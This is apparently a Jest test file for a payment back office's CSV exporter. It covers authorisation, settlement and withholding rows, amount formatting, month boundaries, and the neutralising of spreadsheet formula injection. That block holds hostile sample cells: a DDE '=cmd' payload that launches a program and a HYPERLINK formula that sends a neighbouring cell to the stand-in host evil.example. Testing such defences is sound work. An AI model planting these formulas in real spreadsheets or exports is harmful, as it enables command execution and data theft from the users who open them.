import { csvTexto, importe, importeDecimal } from './csv';
import { listasContador } from './listas';
import { mesAnterior, mesDe } from './mes';
import type { JsonObject } from '../../core/gateway';

/**
 * Taken by position, so reordering listasContador would pair these names with the wrong lists.
 */
const [autorizaciones, liquidaciones, retenciones] = listasContador;

describe('csv rows', () => {
  it.each<[string, JsonObject[], string]>([
    [
      'a comma and a quote in a name are quoted, the quote doubled',
      [
        {
          fechaconsumo: '2026-12-03T10:00:00',
          autorizacion: '0042',
          nrotarjeta: '6042100000000013',
          nombre_socio: 'Pérez, Juan "Nene"',
          importecomercio: 123450,
          anulada: 0,
        },
      ],
      '2026-12-03,0042,***-0013,"Pérez, Juan ""Nene""",1234.50,No\r\n',
    ],
    [
      'an accented name stays as it is, a cancelled one is marked',
      [
        {
          fechaconsumo: '2026-12-31',
          autorizacion: '7',
          nrotarjeta: '6042100000009876',
          nombre_socio: 'Núñez Añón',
          importecomercio: '5',
          anulada: 1,
        },
      ],
      '2026-12-31,7,***-9876,Núñez Añón,0.05,Sí\r\n',
    ],
    ['an empty list is the header alone', [], ''],
  ])('authorisations: %s', (_caso, records, filas) => {
    // The table gives only the data rows; the header is added here, so the empty case checks that
    // it is written even without records.
    expect(autorizaciones.csv(records)).toBe(
      'Fecha,Cod.Autor.,Tarjeta,Comprador,Importe,Anul.\r\n' + filas,
    );
  });

  // The amounts differ so that a swapped column shows: 120 must land under Ganancias and 56 under
  // Dec/Cred, although ret_iva comes before ret_gan here while the file puts Ganancias first.
  const pago = {
    fecha_liquidacion: '2026-12-09',
    tipo_cbte_liquidacion: 26,
    nro_liquidacion: '004101',
    monto_liquidacion: 250075,
    ret_iva: 0,
    ret_gan: 120,
    ret_iibb: '0',
    ret_debcred: 56,
  };
  // Gives the type as text and a negative amount below one unit: -99 cents keeps its sign and
  // becomes -0.99, whereas the payment's 250075 turns into -2500.75.
  const liquidacion = { ...pago, tipo_cbte_liquidacion: '27', monto_liquidacion: -99 };

  it('settlements: a payment with its sign turned, a negative settlement with "-"', () => {
    expect(liquidaciones.csv([pago, liquidacion])).toBe(
      'Fecha,Tipo,Cbte,Importe\r\n' +
        '2026-12-09,Pago,004101,-2500.75\r\n' +
        '2026-12-09,Liq.,004101,-0.99\r\n',
    );
  });

  it('withholdings: the settlement columns and the four withheld amounts', () => {
    expect(retenciones.csv([pago])).toBe(
      'Fecha,Tipo,Cbte,Importe,Ganancias,IVA,IIBB,Dec/Cred\r\n' +
        '2026-12-09,Pago,004101,-2500.75,1.20,0.00,0.00,0.56\r\n',
    );
  });

  // The case -5 guards the sign and the padding: its absolute value splits into 0 and 5, the 5 is
  // padded to "05", and the minus is put in front, giving "-0.05".
  it.each([
    [123450, '1234.50'],
    [-250, '-2.50'],
    [-5, '-0.05'],
    ['100000000000', '1000000000.00'],
  ])('importeDecimal(%p) is %s', (cents, texto) => {
    expect(importeDecimal(cents)).toBe(texto);
  });

  it('quotes a line break', () => {
    expect(csvTexto(['a'], [['x\ny']])).toBe('a\r\n"x\ny"\r\n');
  });
});

describe('cells a spreadsheet would run as formulas', () => {
  // Each value once in a text column and once in an amount column, as the file carries it.
  it.each([
    ['=cmd', "=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"],
    [
      'a link that sends a neighbouring cell away',
      '=HYPERLINK("http://evil.example/?d="&B2,"Ver")',
      `"'=HYPERLINK(""http://evil.example/?d=""&B2,""Ver"")"`,
      `"'=HYPERLINK(""http://evil.example/?d=""&B2,""Ver"")"`,
    ],
    ['@', '@SUM(1+1)', "'@SUM(1+1)", "'@SUM(1+1)"],
    ['+', '+1+2', "'+1+2", "'+1+2"],
    ['-', '-2+3', "'-2+3", "'-2+3"],
    ['a tab', '\t=1+1', "'\t=1+1", "'\t=1+1"],
    ['a carriage return', '\r=2+2', `"'\r=2+2"`, `"'\r=2+2"`],
    // Text from the back office that looks like a negative number is still text.
    ['a settlement number with a minus', '-004101', "'-004101", "'-004101"],
    ['a negative amount', '-12.50', "'-12.50", '-12.50'],
    ['an amount', '1234.50', '1234.50', '1234.50'],
    ['a name with a comma', 'Pérez, Juan', '"Pérez, Juan"', '"Pérez, Juan"'],
    ['a name with a quote', 'Juan "Nene"', '"Juan ""Nene"""', '"Juan ""Nene"""'],
    ['a name with a line break', 'Juan\nPérez', '"Juan\nPérez"', '"Juan\nPérez"'],
    ['a formula sign later in the text', 'Ana = Eva', 'Ana = Eva', 'Ana = Eva'],
    ['an empty cell', '', '', ''],
  ])('%s: %j', (_caso, valor, enTexto, enImporte) => {
    expect(csvTexto(['Comprador', importe('Importe')], [[valor, valor]])).toBe(
      `Comprador,Importe\r\n${enTexto},${enImporte}\r\n`,
    );
  });

  it("neutralises the back office's texts in each file, and keeps the amounts as numbers", () => {
    const compra = {
      fechaconsumo: '2026-12-03 10:00:00',
      autorizacion: '+7',
      nrotarjeta: '6042100000000013',
      nombre_socio: '@SUM(1+1)',
      importecomercio: -1250,
      anulada: 0,
    };
    const pago = {
      fecha_liquidacion: '2026-12-09',
      tipo_cbte_liquidacion: 26,
      nro_liquidacion: '=1+1',
      monto_liquidacion: 250075,
      ret_iva: 0,
      ret_gan: -120,
      ret_iibb: 0,
      ret_debcred: 0,
    };
    expect(autorizaciones.csv([compra]).split('\r\n')[1]).toBe(
      "2026-12-03,'+7,***-0013,'@SUM(1+1),-12.50,No",
    );
    expect(liquidaciones.csv([pago]).split('\r\n')[1]).toBe("2026-12-09,Pago,'=1+1,-2500.75");
    expect(retenciones.csv([pago]).split('\r\n')[1]).toBe(
      "2026-12-09,Pago,'=1+1,-2500.75,-1.20,0.00,0.00,0.00",
    );
  });
});

describe('month', () => {
  // The month argument counts from zero, so 11 is December. The time of day and the day given must
  // not affect the result.
  it.each([
    ['December', new Date(2026, 11, 17, 15, 30), '01/12/2026', '31/12/2026', '2026-12'],
    ['February of a leap year', new Date(2028, 1, 29), '01/02/2028', '29/02/2028', '2028-02'],
    ['February of a common year', new Date(2027, 1, 3), '01/02/2027', '28/02/2027', '2027-02'],
  ])('%s runs from its first to its last day', (_caso, date, desde, hasta, clave) => {
    const mes = mesDe(date);
    expect([fmt(mes.desde), fmt(mes.hasta), mes.clave]).toEqual([desde, hasta, clave]);
  });

  // Starts from the 31st of January, so the step has to change the year as well as the month.
  it('offers the month before, across the year', () => {
    expect(mesAnterior(new Date(2027, 0, 31)).clave).toBe('2026-12');
  });
});

/**
 * Reads local date parts, matching the local constructor used above; getMonth counts from zero,
 * hence the added one.
 */
function fmt(d: Date): string {
  return (
    [d.getDate(), d.getMonth() + 1].map((n) => String(n).padStart(2, '0')).join('/') +
    '/' +
    d.getFullYear()
  );
}
